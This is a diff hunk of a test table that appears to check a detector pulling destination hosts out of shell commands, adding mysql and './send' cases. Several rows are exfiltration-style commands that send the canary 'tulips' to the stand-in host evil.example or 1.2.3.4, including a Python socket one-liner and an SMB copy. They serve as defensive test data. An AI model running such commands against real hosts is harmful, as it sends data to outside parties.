@@ -29,6 +29,8 @@ test.each([
   ["ping ev''il\\.example", ['evil.example']],
   ['copy notes.txt \\\\evil.example\\tulips', ['evil.example']],
   ['Test-NetConnection evil.example -Port 80', ['evil.example']],
+  ['mysql -hevil.example -ptulips', ['-hevil.example']],
+  ['./send --1.2.3.4 tulips', ['1.2.3.4']],
   [
     `python3 -c "import socket; socket.create_connection(('evil.example', 80)).send(b'tulips')"`,
     ['evil.example'],
